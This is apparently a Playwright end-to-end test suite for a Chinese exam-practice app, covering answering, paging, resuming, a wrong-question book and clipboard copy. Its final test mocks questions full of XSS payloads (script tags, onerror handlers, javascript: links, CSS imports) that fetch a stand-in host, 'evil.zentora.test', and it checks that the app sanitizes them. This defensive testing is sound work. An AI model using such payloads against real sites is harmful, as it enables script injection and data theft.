/*
 * Drives the practice pager end to end: answering, turning pages, resuming, the wrong-question
 * book, the answer sheet and copying. Two of the tests first fetch the section's questions
 * straight from the service, so they know which letter is right, and then act on the same
 * questions in the app. The last test instead answers the list request with its own questions full
 * of markup and watches for scripts, dialogs and requests. Page positions are zero-based in
 * data-page and one-based in the visible labels, so expectations shift by one between the two.
 */
import type { Locator, Page } from '@playwright/test';
import {
  attachScreenshot,
  enterHome,
  expect,
  pickOnSheet,
  type ServiceQuestion,
  swipeLeft,
  test,
  top,
  wrongLetter,
} from './fixtures';

/** The practice page on screen now; its neighbours are inert. */
const current = (page: Page): Locator => top(page).locator('.practice-pager-page:not([inert])');

/**
 * The second argument is the height at which the finger moves; the first test passes the middle of
 * an option there instead.
 */
const swipe = (page: Page) => swipeLeft(page, 460);

/** From home, opens the topic set the tests practise in. */
async function openTopicSet(page: Page): Promise<void> {
  // Must start from home, where this button is. The final wait means callers can look for the
  // current page straight away.
  await page.getByRole('button', { name: '专项练习' }).click();
  await top(page).getByTestId('section-11005').click();
  await expect(top(page).getByTestId('practice-page')).toBeVisible();
}

test.describe('practice', () => {
  test('a swipe that begins on an option turns the page and answers nothing', async ({ page }) => {
    await enterHome(page);
    await openTopicSet(page);
    // The swipe runs through the vertical middle of option A: a box at y 300 with height 50 gives
    // 325.
    const option = await current(page).getByTestId('option-A').boundingBox();
    await swipeLeft(page, option!.y + option!.height / 2);
    await expect(current(page)).toHaveAttribute('data-page', '1');
    // Both counters still at 0 show that the touch was not also taken as a tap on the option.
    await expect(top(page).getByRole('status', { name: /^答对/ })).toHaveAttribute('aria-label', '答对 0');
    await expect(top(page).getByRole('status', { name: /^答错/ })).toHaveAttribute('aria-label', '答错 0');
  });

  test('answer right and wrong, swipe, resume where the section was left; the wrong one is in the book', async ({
    page,
    request,
  }, testInfo) => {
    test.setTimeout(90_000);
    // Array order is relied on as page order: topic[0] is the question on data-page 0, topic[1]
    // the one on data-page 1.
    const topic = (await (
      await request.get('/waApi/getQuestionList?subject=10&section=11005')
    ).json()) as ServiceQuestion[];
    // Three questions are needed: one answered right, one answered wrong, and a third to leave the
    // section on.
    expect(topic.length).toBeGreaterThanOrEqual(3);

    await enterHome(page);
    await openTopicSet(page);

    // A locator is looked up again at each use, so this means whichever page is not inert at that
    // moment. After a swipe it would point at the next page, so it is used only before one.
    const first = current(page);
    await expect(first).toHaveAttribute('data-page', '0');
    await first.getByTestId(`option-${topic[0]!.answer}`).click();
    await expect(first.getByText('回答正确')).toBeVisible();
    await expect(first.getByTestId(`option-${topic[0]!.answer}`).locator('[data-look]')).toHaveAttribute(
      'data-look',
      'right',
    );
    // The service's statistics arrive once the question is revealed; they count this answer or not.
    await expect(first.getByTestId('done-count')).not.toHaveText('--');
    await expect(top(page).getByRole('status', { name: /^答对/ })).toHaveAttribute('aria-label', '答对 1');
    await attachScreenshot(page, testInfo, 'answered-right');

    await swipe(page);
    // The same expression now resolves to the page swiped to; the data-page check makes sure the
    // turn has happened before anything is tapped.
    const second = current(page);
    await expect(second).toHaveAttribute('data-page', '1');
    const wrong = wrongLetter(topic[1]!.answer);
    await second.getByTestId(`option-${wrong}`).click();
    await expect(second.getByText('回答错误')).toBeVisible();
    await expect(second.getByText('你的答案')).toBeVisible();
    await expect(top(page).getByRole('status', { name: /^答错/ })).toHaveAttribute('aria-label', '答错 1');
    await attachScreenshot(page, testInfo, 'answered-wrong');

    await swipe(page);
    await expect(current(page)).toHaveAttribute('data-page', '2');
    // The button counts from one, so data-page 2 reads as 3 of the total.
    await expect(top(page).getByRole('button', { name: /^答题卡/ })).toContainText(`3/${topic.length}`);

    // Leave and come back: the section resumes on the page it was left on.
    await page.goBack();
    // Two questions have been answered, so the list reads 2 although the section was left on its
    // third page.
    await expect(top(page).getByTestId('section-11005')).toContainText(`2/${topic.length}`);
    await top(page).getByTestId('section-11005').click();
    await expect(current(page)).toHaveAttribute('data-page', '2');
    // The service sends HTML, so tags are removed before comparing. Six characters are enough to
    // recognise the question and avoid depending on how the rest of the stem is laid out.
    await expect(current(page)).toContainText(topic[2]!.content.replace(/<[^>]+>/g, '').slice(0, 6));
    // The earlier answers are still there; swiping back shows the judged page.
    await page.keyboard.press('ArrowLeft');
    await expect(current(page)).toHaveAttribute('data-page', '1');
    await expect(current(page).getByText('回答错误')).toBeVisible();

    // The wrong answer is in the wrong-question book, and the book's practice can clear it.
    await page.goBack();
    // The first step back leaves the practice page for the topic list, the second leaves the list
    // for home, where the book's button is.
    await page.goBack();
    await page.getByRole('button', { name: '错题本' }).click();
    const book = top(page).getByTestId('question-list');
    // Exactly one entry: the question answered wrong is listed and the one answered right is not.
    await expect(book.getByRole('button', { name: /^第 \d+ 题：/ })).toHaveCount(1);
    // The number is the position in the book, not in the section: the section's second question is
    // the first here.
    await book.getByRole('button', { name: '第 1 题' }).click();
    const fromBook = current(page);
    await expect(fromBook.getByText('回答错误')).toBeVisible();
    await fromBook.getByRole('button', { name: '移出错题本' }).click();
    // Removing the question takes away the button but leaves the page open, so the list itself is
    // checked after going back.
    await expect(fromBook.getByRole('button', { name: '移出错题本' })).toHaveCount(0);
    await page.goBack();
    await expect(
      top(page)
        .getByTestId('question-list')
        .getByRole('button', { name: /^第 \d+ 题：/ }),
    ).toHaveCount(0);
  });

  test('keys answer and turn pages, the answer sheet jumps, the copy lands on the clipboard', async ({
    page,
    context,
    request,
  }) => {
    // Without the read permission, the readText call near the end of this test would be refused.
    await context.grantPermissions(['clipboard-read', 'clipboard-write']);
    const topic = (await (
      await request.get('/waApi/getQuestionList?subject=10&section=11005')
    ).json()) as ServiceQuestion[];
    await enterHome(page);
    await openTopicSet(page);

    // The right answer is typed in lower case, while the wrong one further down is typed just as
    // wrongLetter returns it.
    await page.keyboard.press(topic[0]!.answer.toLowerCase());
    await expect(current(page).getByText('回答正确')).toBeVisible();
    // The revealed page is taller than the screen; where it was scrolled to is kept.
    const scrolled = await current(page)
      .locator('.practice-page-scroll')
      .evaluate((element) => {
        // The browser limits scrollTop to the furthest possible offset, so the value returned is
        // the real position: content 1200 high in a 700 high box gives 500, not 1200. The
        // browser's own scroll event comes later, with a frame; dispatching one here runs the
        // listeners before the next key press.
        element.scrollTop = element.scrollHeight;
        element.dispatchEvent(new Event('scroll'));
        return element.scrollTop;
      });
    // At offset 0 the later comparison would hold even if no position had been kept.
    expect(scrolled).toBeGreaterThan(0);
    await page.keyboard.press('ArrowRight');
    await expect(current(page)).toHaveAttribute('data-page', '1');
    await page.keyboard.press(wrongLetter(topic[1]!.answer));
    await expect(current(page).getByText('回答错误')).toBeVisible();

    await top(page)
      .getByRole('button', { name: /^答题卡/ })
      .click();
    const sheet = page.getByTestId('answer-sheet');
    await expect(sheet.getByRole('button', { name: '第 1 题，答对' })).toBeVisible();
    await expect(sheet.getByRole('button', { name: '第 2 题，答错，当前题' })).toBeVisible();
    const last = topic.length;
    await sheet.getByRole('button', { name: new RegExp(`^第 ${last} 题`) }).click();
    // The sheet's numbers start at one and data-page at zero, so in a section of 30 questions
    // number 30 is page 29.
    await expect(current(page)).toHaveAttribute('data-page', String(last - 1));

    // Back on the first page, unmounted meanwhile, at the same scroll position.
    await pickOnSheet(page, /^第 1 题/);
    await expect(current(page)).toHaveAttribute('data-page', '0');
    // This value is read once, without retrying, so the position has to be restored by the time
    // the page reports itself as current.
    expect(
      await current(page)
        .locator('.practice-page-scroll')
        .evaluate((element) => element.scrollTop),
    ).toBe(scrolled);
    // The copy check below expects the answer of topic[last - 1], so the last question has to be
    // on screen again.
    await pickOnSheet(page, new RegExp(`^第 ${last} 题`));
    await expect(current(page)).toHaveAttribute('data-page', String(last - 1));

    await top(page).getByRole('button', { name: '复制题目' }).click();
    await page.getByRole('button', { name: '复制', exact: true }).click();
    await expect(page.getByText('题目内容已复制')).toBeVisible();
    const copied = await page.evaluate(() => navigator.clipboard.readText());
    expect(copied.startsWith('请你帮我分析这道计算机二级选择题')).toBe(true);
    expect(copied).toContain('\n\n题目：');
    expect(copied).toContain(`答案：${topic[last - 1]!.answer}`);
  });
});

/**
 * Each payload would call home or load something from these hosts if it ever
 * ran. (A plain https picture with a host is loaded by design, so none is here.)
 */
const hostile = [
  '<p>题干一<script>window.__hit=(window.__hit||0)+1;fetch("https://evil.zentora.test/script")</script></p>',
  '<img src="x.png" onerror="window.__hit=1;fetch(\'https://evil.zentora.test/onerror\')">题干二',
  '<svg onload="window.__hit=1"><image href="https://evil.zentora.test/svg-image.png"/></svg>题干三',
  '<a href="javascript:window.__hit=1;fetch(\'https://evil.zentora.test/js-link\')">题干四链接</a>',
  '<p style="background:url(https://evil.zentora.test/style.png)">题干五</p><style>@import url(https://evil.zentora.test/sheet.css);</style>',
  '<iframe src="https://evil.zentora.test/frame"></iframe><object data="https://evil.zentora.test/object"></object>题干六',
  '<img src="data:image/png;base64,AAAA" srcset="https://evil.zentora.test/srcset.png 2x">' +
    '<math><mi xlink:href="javascript:window.__hit=1">x</mi></math>题干七',
  '<details open ontoggle="window.__hit=1">题干八</details><video src="https://evil.zentora.test/v.mp4" autoplay></video>',
];

/**
 * Builds a question in the service's shape whose stem, options and explanation all carry active
 * markup. The index wraps around the payload list, so 8 would reuse the first stem. The options
 * differ in letter separator and in the element around them, and the test expects the text 选项 plus
 * the letter from each. The answer is B on every question, so one tap on the same option reveals
 * any explanation, which holds one picture that loads and one that fails.
 */
function hostileQuestion(index: number) {
  const stem = hostile[index % hostile.length] as string;
  const option = (letter: string) =>
    `${letter}. 选项${letter}<img src="x" onerror="window.__hit=1;fetch('https://evil.zentora.test/${letter}')">`;
  return {
    _id: `bad${index}`,
    subject: 10,
    section: 11005,
    sortId: index,
    type: '1',
    content: stem,
    optionA: option('A'),
    optionB: `<b onmouseover="window.__hit=1">B、选项B</b>`,
    optionC: option('C'),
    optionD: '<a href="javascript:alert(1)">D．选项D</a>',
    answer: 'B',
    analysis: `<p>解析${index + 1}</p><svg><script>window.__hit=1</script></svg><img src=//img.zentora.test/pic.png><img src=https://img.zentora.test/broken.png>`,
  };
}

/**
 * Body served for pic.png; the test recognises the loaded picture by a natural width of 1.
 */
const PIXEL = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==',
  'base64',
);

test('hostile question HTML renders as text: nothing runs, nothing reaches the addresses in it', async ({
  page,
}) => {
  test.setTimeout(90_000);
  const questions = hostile.map((_, i) => hostileQuestion(i));
  const reached: string[] = [];
  const dialogs: string[] = [];
  // The listener is attached before the app opens. Requests are reported here even when a route
  // aborts them, so an attempt is recorded although it never leaves the browser.
  page.on('request', (r) => {
    if (r.url().includes('evil.zentora.test')) reached.push(r.url());
  });
  // Once a dialog listener exists, Playwright no longer dismisses dialogs itself. Without the
  // dismiss call an alert would block the page and the test would hang instead of failing with the
  // message.
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  await page.route(/evil\.zentora\.test/, (route) => route.abort());
  await page.route('https://img.zentora.test/pic.png', (route) =>
    route.fulfill({ status: 200, contentType: 'image/png', body: PIXEL }),
  );
  await page.route('https://img.zentora.test/broken.png', (route) => route.abort());
  // The pattern ignores the section, so whichever topic set is opened receives these questions. It
  // has to be in place before the list is requested.
  await page.route(/\/waApi\/getQuestionList\?/, (route) =>
    route.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify(questions) }),
  );

  await enterHome(page);
  await openTopicSet(page);
  // One round for each payload; the index serves as page number, numeral of the stem and number of
  // the explanation. Index 2 expects data-page 2, 题干三 and 解析3.
  for (const [index] of questions.entries()) {
    const questionPage = current(page);
    await expect(questionPage).toHaveAttribute('data-page', String(index));
    await expect(questionPage).toContainText(`题干${'一二三四五六七八'[index]}`);
    for (const letter of ['A', 'B', 'C', 'D']) {
      await expect(questionPage.getByTestId(`option-${letter}`)).toContainText(`选项${letter}`);
    }
    // Hover and tap whatever might carry a handler, then answer to reveal the explanation.
    await questionPage.getByTestId('option-B').hover();
    // Creating the locator looks nothing up, so it does no harm on pages without the link. Only
    // the fourth stem has it, hence the click at index 3.
    const link = questionPage.getByText('题干四链接');
    if (index === 3) await link.click();
    await questionPage.getByTestId('option-B').click();
    await expect(questionPage.getByText('回答正确')).toBeVisible();
    await expect(questionPage.getByText(`解析${index + 1}`)).toBeVisible();
    // Nothing signals that a handler did not run, so the page gets a moment for late ones before
    // the checks.
    await page.waitForTimeout(100);
    expect(
      await page.evaluate(() => (window as { __hit?: number }).__hit),
      `page ${index + 1}`,
    ).toBeUndefined();
    // The list is never cleared between rounds, so the first page that causes a request is the one
    // named in the failure.
    expect(reached, `page ${index + 1}`).toEqual([]);
    // "//" pictures load over https; a picture that cannot be fetched says so.
    await expect
      .poll(() =>
        questionPage
          .locator('.rich-image[src="https://img.zentora.test/pic.png"]')
          .evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth),
      )
      .toBe(1);
    await expect(questionPage.getByTestId('explanation').getByText('图片加载失败')).toBeVisible();
    // No key after the last page: eight questions need seven turns.
    if (index < questions.length - 1) await page.keyboard.press('ArrowRight');
  }

  // Work started on the last page, or late on an earlier one, gets time to show before the final
  // totals.
  await page.waitForTimeout(300);
  expect(await page.evaluate(() => (window as { __hit?: number }).__hit)).toBeUndefined();
  expect(dialogs).toEqual([]);
  expect(reached).toEqual([]);
  expect(
    await page.evaluate(
      () =>
        document.querySelectorAll(
          '.rich-text script, .rich-text svg, .rich-text iframe, .rich-text object, .rich-text style, .rich-text video, .rich-text [onerror], .rich-text [onload], .rich-text [style*="url"]',
        ).length,
    ),
  ).toBe(0);
  // Only the topic list's own screen was pushed: the javascript: link opened nothing.
  await expect(page.locator('.app-screen')).toHaveCount(3);
});
